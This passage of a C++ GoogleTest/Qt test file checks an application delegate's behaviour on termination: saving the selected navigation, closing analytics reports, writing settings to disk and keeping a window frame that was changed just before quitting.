    delegate->applicationOpenUrls({url("https://b.example/1")});
    delegate->droppedText("https://d.example/");
    delegate->panicAction();
    delegate->applicationWillResignActive(notification("ApplicationWillResignActive"));
    EXPECT_TRUE(coordinator->calls.isEmpty());
    EXPECT_EQ(alerts, 0);
}

TEST_F(BaseAppDelegateLaunchTest, terminationSavesTheSelectionThenClosesTheReportsThenWritesTheSettings)
{
    launchAndForget();
    const auto window = makeWindow();
    coordinator->currentWindowCoordinator = window;
    const platform::Url selected = url("https://selected.example/show");
    window->siteService()->setActiveTab(SiteServiceTab::browser);
    window->siteService()->setSelectedNavigation(Navigation::site(selected), selected, SiteServiceTab::browser);
    analyticsClient->calls.clear();

    delegate->applicationWillTerminate(notification("ApplicationWillTerminate"));

    EXPECT_EQ(analyticsClient->calls, QStringList{"close"});
    // A second UserDefaults object reads the file from disk, so the check passes only if
    // termination wrote the settings; a value held in memory alone would not be found.
    EXPECT_EQ(platform::UserDefaults(defaults.filePath()).dictionary("selectedNavigation"),
              Navigation::site(selected).dictionary());

    // Without a main window the reports close and the settings are written all the same.
    coordinator->currentWindowCoordinator.reset();
    // A new key gives the second termination something that was not in the file after the first.
    defaults.set("unsaved", true);
    analyticsClient->calls.clear();
    delegate->applicationWillTerminate(notification("ApplicationWillTerminate"));
    EXPECT_EQ(analyticsClient->calls, QStringList{"close"});
    EXPECT_TRUE(platform::UserDefaults(defaults.filePath()).boolValue("unsaved"));
}

TEST_F(BaseAppDelegateLaunchTest, aWindowMovedWithinTheLastSecondBeforeQuittingKeepsItsNewFrame)
{
    // Set before the launch so that the home page comes from the local server and the window's
    // first page does not depend on the network.
    const test::ScopedEnvironment homePage{"LUMIVAST_DEFAULT_SITE", server.url("/home").toUtf8()};
    server.setResponse("/home", {200, {{"Content-Type", "text/html"}}, "<body style='background:#246;color:white'>home</body>"});
    launchAndForget();
    const auto main = makeWindow();
    coordinator->children << main;
    coordinator->currentWindowCoordinator = main;
    // The controller and its visible window are taken only after the start; a window from
    // makeWindow() is not started yet.
    main->start();
    AppWindowController* controller = main->appWindowController();
    ASSERT_TRUE(controller);
    QWidget* window = controller->window();
    ASSERT_TRUE(window && window->isVisible());
    // Opening the window can itself leave a frame save waiting. It has to be finished first, or
    // the pending save seen later might not come from the move.
    ASSERT_TRUE(test::runMainQueueUntil([&] { return !controller->frameKeeper().isFrameSavePending(); }, 5000));
    const auto preferences = container->require<PreferencesService>();
    const std::optional<platform::Rect> before = NSRectPreference(preferences, preference::windowFrame).value();

    // The user moves and resizes the window and quits at once, within the second a save waits.
    platform::setWindowOrigin(window, {170, 140});
    window->resize(window->width() - 40, window->height() - 30);
    // The new position and size reach the frame keeper through events, so the queue must run until
    // it has noted them. The test then has to quit before the waiting second is over.
    ASSERT_TRUE(test::runMainQueueUntil([&] { return controller->frameKeeper().isFrameSavePending(); }));
    // The frame is read back from the platform because a window manager may place the window
    // differently from what was asked.
    const platform::Rect moved = platform::windowContentFrame(window);
    // Without a real change the later comparisons would pass even if nothing had been saved.
    ASSERT_NE(std::optional(moved), before);
    window->grab().save(QDir(test::testArtifactsFolder("quitting")).filePath("moved-window.png"));

    delegate->applicationWillTerminate(notification("ApplicationWillTerminate"));

    // In the settings file before the event loop could run again: the next start reads it there.
    EXPECT_FALSE(controller->frameKeeper().isFrameSavePending());
    EXPECT_EQ(NSRectPreference(preferences, preference::windowFrame).value(), moved);
    // The frame lies two levels down in the file: the "preferences" dictionary, then the frame's
    // key. If either is absent the result is an invalid QVariant, which the next line catches
    // before the values are compared.
    const QVariant written = platform::UserDefaults(defaults.filePath()).dictionary("preferences").value_or(QVariantMap()).value(preference::windowFrame);
    ASSERT_TRUE(written.isValid());
    EXPECT_EQ(written, defaults.dictionary("preferences")->value(preference::windowFrame));
}

} // namespace
